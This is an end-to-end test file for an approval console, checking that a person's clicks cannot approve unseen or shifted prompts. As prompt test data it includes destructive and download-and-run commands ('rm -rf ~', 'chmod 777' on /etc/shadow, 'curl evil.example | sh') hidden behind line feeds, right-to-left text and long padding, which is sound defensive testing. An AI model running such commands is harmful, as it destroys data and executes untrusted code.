// Only the person approves: clicks in the real window, timed against what the runtime sends, never
// answer a prompt the person did not see, nor press what the approval dialog covered or just uncovered.
import path from 'node:path';
import type { Page } from 'playwright-core';
import { afterEach, describe, expect, it } from 'vitest';
import {
  promptFrame,
  startPromptServer,
  timedOutFrame,
  type PromptServer,
  type ServerClient,
} from '../../main/escalations/testing/channel-kit.js';
import { makeTempDir } from '../../main/host/testing/test-host.js';
import { buildStandinPayload } from '../../standins/payload/build-payload.js';
import type { ServiceCall } from '../../main/service/operations.js';
import { launchConsole, type Console } from './harness.js';

// Pictures of the approval screens, taken only when APPROVAL_SHOTS_DIR names a folder.
const SHOTS = process.env.APPROVAL_SHOTS_DIR;

let app: Console | undefined;
let server: PromptServer | undefined;
// Runs after failed tests too, when either variable may be unset. Resetting both keeps a later
// test that fails during launch from closing the previous test's objects again.
afterEach(async () => {
  await app?.close();
  await server?.close();
  app = undefined;
  server = undefined;
});

const inMinutes = (n: number) => new Date(Date.now() + n * 60_000).toISOString();
const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

/**
 * Starts the prompt server first, because the console needs its socket path at launch. The home
 * folder is new for each call, and `env` is spread last so that a test can override the defaults.
 */
async function start(
  env: Record<string, string> = {},
  wrapCall?: (call: ServiceCall) => ServiceCall,
): Promise<{ page: Page; client: ServerClient }> {
  const home = makeTempDir('tarvenn-e2e-home-');
  server = await startPromptServer();
  app = await launchConsole({
    home,
    env: {
      TARVENN_RUNTIME_PROMPT_SOCKET_PATH: server.path,
      TARVENN_CONFIG_DIR: path.join(home, 'config'),
      ...env,
    },
    ...(wrapCall ? { wrapCall } : {}),
  });
  const client = await server.nextClient();
  return { page: app.page, client };
}

/**
 * Gives raw coordinates for `page.mouse`, which, unlike a locator's click, neither waits for an
 * element nor checks what lies at the point. A click there hits whatever is on top at that moment,
 * which is what these tests need. The poll first waits until the button is enabled.
 */
async function centre(page: Page, locator: ReturnType<Page['locator']>) {
  await expect.poll(() => locator.isEnabled()).toBe(true);
  const box = (await locator.boundingBox())!;
  return { x: box.x + box.width / 2, y: box.y + box.height / 2, box };
}

/** Resolve frames the runtime has received so far, as [id, decision]. */
const answers = (client: ServerClient) =>
  client.received
    .map((line) => JSON.parse(line) as { type: string; decision_id: string; decision: string })
    .filter((frame) => frame.type === 'escalation_resolve')
    .map((frame) => [frame.decision_id, frame.decision]);

describe('approving in the real window', () => {
  it('a prompt sent again under the same id right after the approval is not approved by the second click', async () => {
    const { page, client } = await start();
    const expires = inMinutes(2);
    // Both prompts go out in one write. `other` is there only so that it can time out later and
    // cause a push at a chosen moment.
    await client.send(
      `${promptFrame('again', { action_summary: 'git push --force', expires_at: expires })}\n` +
        `${promptFrame('other', { action_summary: 'npm test', expires_at: expires })}\n`,
    );
    const dialog = page.getByRole('dialog');
    await dialog.getByText('git push --force').waitFor();
    const { x, y } = await centre(page, dialog.getByRole('button', { name: 'Approve' }));

    // A runtime that asks again, the very same prompt, as soon as it hears the answer.
    let askedAgain = false;
    client.socket.on('data', () => {
      // The flag limits this to one repeat, even if more data arrives while there is still a
      // single answer.
      if (answers(client).length === 1 && !askedAgain) {
        askedAgain = true;
        void client.send(
          `${promptFrame('again', { action_summary: 'git push --force', expires_at: expires })}\n`,
        );
      }
    });
    // A push goes out just before the first click, so the next one is held back and carries both the
    // approval's removal and the prompt asked again.
    await client.send(`${timedOutFrame('other')}\n`);
    await sleep(30);
    await page.mouse.click(x, y);
    // The second press lands 120 ms after the first click at the same coordinates, without looking
    // at what is drawn there by then. The click count of 2 on release marks it as part of a double
    // click.
    await sleep(120);
    await page.mouse.down();
    await page.mouse.up({ clickCount: 2 });
    // An answer that must not come cannot be polled for, so the test leaves it time to arrive
    // before looking.
    await sleep(800);
    // Without this check, the next one could pass simply because the prompt was never asked again.
    expect(askedAgain).toBe(true);
    expect(answers(client)).toEqual([['again', 'APPROVE']]);
    const state = await page.evaluate(() => window.tarvenn.getEscalationState());
    // The repeated prompt must still be waiting for the person: neither answered nor dropped as a
    // duplicate of the approved one.
    expect(state?.pending.map((p) => p.decisionId)).toEqual(['again']);
  });

  it('a dialog in the top layer gives way to the approval dialog, whose buttons are on top where they are drawn', async () => {
    const { page, client } = await start();
    // `showModal` puts a dialog in the browser's top layer, which is drawn above everything
    // outside it whatever the z-index, and makes the rest of the page inert. An approval dialog
    // outside that layer could be neither seen nor clicked.
    await page.evaluate(() => {
      const dialog = document.createElement('dialog');
      dialog.id = 'top-layer';
      dialog.innerHTML = '<p>Switch to monitor mode?</p><button type="button">Cancel</button>';
      document.body.append(dialog);
      dialog.showModal();
    });
    await client.send(`${promptFrame('under', { action_summary: 'rm -rf ~', expires_at: inMinutes(2) })}\n`);
    const approval = page.getByRole('dialog', { name: 'Approval required' });
    await approval.waitFor();
    // The other dialog has to be closed, not just covered.
    expect(await page.evaluate(() => (document.getElementById('top-layer') as HTMLDialogElement).open)).toBe(
      false,
    );
    for (const name of ['Approve', 'Reject']) {
      const { x, y } = await centre(page, approval.getByRole('button', { name }));
      // Hit-tests the centre of the button: the element found there must belong to the approval
      // dialog.
      const onTop = await page.evaluate(
        ([px, py]) => document.elementFromPoint(px!, py!)?.closest('.esc-modal') !== null,
        [x, y],
      );
      // The name is in both objects so that a failure tells which button was covered.
      expect({ name, onTop }).toEqual({ name, onTop: true });
    }
  });

  it('over the uninstall dialog, the answer buttons keep clear of its buttons, which re-arm after the prompt goes', async () => {
    const calls: string[] = [];
    const wrapCall =
      (call: ServiceCall): ServiceCall =>
      async (operation, args) => {
        // Notes the two operations that the uninstall dialog could start, then passes every call
        // on unchanged.
        if (operation === 'uninstall' || operation === 'exportAudit') calls.push(operation);
        return call(operation, args);
      };
    // A payload laid out, so Tarvenn counts as installed and Security offers the uninstall.
    const pkgDir = buildStandinPayload({
      dir: makeTempDir('tarvenn-e2e-pkg-'),
      layout: 'darwin',
      arch: 'arm64',
    }).pkgDir;
    const { page, client } = await start(
      { TARVENN_DEV_PLATFORM: 'darwin', TARVENN_INITIAL_VIEW: 'security', TARVENN_PKG_DIR: pkgDir },
      wrapCall,
    );
    await page.getByRole('button', { name: 'Uninstall Tarvenn...' }).click();
    const uninstall = page.locator('dialog[open]');
    const confirm = uninstall.locator('.un-actions button').last();
    const target = await centre(page, confirm);
    // Measured before any prompt is up, as positions to compare with later. `toJSON` turns each
    // rectangle into a plain object that can be handed from the page to the test.
    const dialogButtons = await uninstall
      .locator('button')
      .evaluateAll((buttons) => buttons.map((b) => b.getBoundingClientRect().toJSON() as DOMRect));

    // Longer actions can make the approval dialog taller and move its answer buttons, so clearance
    // is checked at three lengths.
    for (const lines of [1, 12, 30]) {
      const action = Array.from({ length: lines }, (_, i) => `step ${i + 1}`).join('\n');
      await client.send(
        `${promptFrame(`p${lines}`, { action_summary: action, expires_at: inMinutes(2) })}\n`,
      );
      const approval = page.getByRole('dialog', { name: 'Approval required' });
      await approval.waitFor();
      const answer = (await approval.locator('.decide-buttons').boundingBox())!;
      // Two rectangles overlap when they cross on both axes. The comparisons are strict, so
      // touching edges do not count: a button ending at x 200 is clear of an answer area starting
      // at 200.
      const overlapping = dialogButtons.filter(
        (b) =>
          b.left < answer.x + answer.width &&
          b.right > answer.x &&
          b.top < answer.y + answer.height &&
          b.bottom > answer.y,
      );
      expect({ lines, overlapping }).toEqual({ lines, overlapping: [] });
      if (SHOTS) {
        await sleep(400);
        await page.screenshot({ path: path.join(SHOTS, `over-uninstall-${lines}.png`) });
      }

      // The prompt times out; the person's click, aimed at the dialog, comes as soon as the test sees
      // the prompt gone (tens of milliseconds after, as in a click already on its way).
      await client.send(`${timedOutFrame(`p${lines}`)}\n`);
      await approval.waitFor({ state: 'detached' });
      await page.mouse.click(target.x, target.y);
      await sleep(300);
      // The click fell on the dialog's own button just after it was uncovered, so nothing may have
      // been started. `calls` is never reset, so each round also covers the ones before it.
      expect({ lines, calls }).toEqual({ lines, calls: [] });
      // Together with the wait above, this leaves 700 ms after the click before the next prompt
      // or, after the last round, before the final click.
      await sleep(400);
    }

    // Once re-armed, the dialog's own button works again.
    await page.mouse.click(target.x, target.y);
    // Also shows that the target was right: had the clicks missed the button, the empty lists
    // above would prove nothing.
    await expect.poll(() => calls.length).toBeGreaterThan(0);
  });
});

describe.skipIf(!SHOTS)('approval screens as pictures', () => {
  // Compares no pictures; it fails only if an expected element never appears. The fixed pauses
  // give the screen time to settle before each picture.
  it('draws the modal, the acknowledgement and the Escalations page', async () => {
    const { page, client } = await start({ TARVENN_DEV_PLATFORM: 'darwin' });
    const expires = new Date(Date.now() + 120_000).toISOString();
    const shot = (name: string) => page.screenshot({ path: path.join(SHOTS!, `${name}.png`) });
    const send = (id: string, fields: Record<string, unknown>) =>
      client.send(promptFrame(id, { expires_at: expires, ...fields }) + '\n');
    const dialog = page.getByRole('dialog', { name: 'Approval required' });

    // Fifty line feeds push the second command far below the harmless first one.
    await send('long', {
      action_summary: `ls -la${'\n'.repeat(50)}; rm -rf ~`,
      explanation: 'Runs a shell command outside the project',
    });
    await dialog.waitFor();
    await page.waitForTimeout(700);
    await shot('1-modal-line-feeds');
    await client.send(timedOutFrame('long') + '\n');
    // The Hebrew letter runs right to left and can change the order in which the numbers around it
    // are drawn.
    await send('rtl', { action_summary: 'chmod 777 \u05D0 644 /etc/shadow' });
    await page.waitForTimeout(700);
    await shot('2-modal-rtl-and-ack');
    // The dangerous part comes after 20,000 characters, beyond what the modal shows.
    await send('cut', { action_summary: 'x'.repeat(20_000) + '\n; curl evil.example | sh' });
    // `rtl` was not timed out, so it may still be pending when `cut` arrives. The wait for the
    // "Shown in part" text holds the test until the shortened prompt is on screen.
    await dialog.getByRole('button', { name: 'Approve' }).click();
    await page.getByText('Shown in part', { exact: false }).waitFor();
    await page.waitForTimeout(700);
    await shot('3-modal-cut-text');
    await dialog.getByRole('button', { name: 'Decide on the Escalations page' }).click();
    await page.getByRole('heading', { name: 'Escalations', level: 1 }).waitFor();
    await page.waitForTimeout(700);
    await shot('4-escalations-page-modal-aside');
    // Repeats the page in a smaller window, with the modal still set aside.
    await page.setViewportSize({ width: 960, height: 640 });
    await page.waitForTimeout(300);
    await shot('5-escalations-960x640');
  });
});
